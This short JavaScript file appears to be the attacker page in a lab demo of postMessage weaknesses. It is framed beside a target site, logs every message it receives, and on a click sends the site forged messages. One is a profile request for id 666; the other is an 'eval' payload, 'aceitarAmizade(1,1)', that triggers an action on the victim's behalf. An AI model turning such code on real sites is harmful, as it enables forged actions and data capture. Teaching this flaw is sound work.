// A page of a third origin framed beside the site: it tries to steer the site, and records
// anything that reaches it.
window.addEventListener('message', (event) => {
  const item = document.createElement('li');
  item.textContent = `${event.origin} ${String(event.data)}`;
  document.getElementById('recebidas').append(item);
});

document.getElementById('enviar').addEventListener('click', () => {
  const site = window.parent.frames['site'];
  site.postMessage({ type: 'perfil', data: { id: 666 } }, '*');
  site.postMessage({ type: 'eval', scp: 'aceitarAmizade(1,1)' }, '*');
});
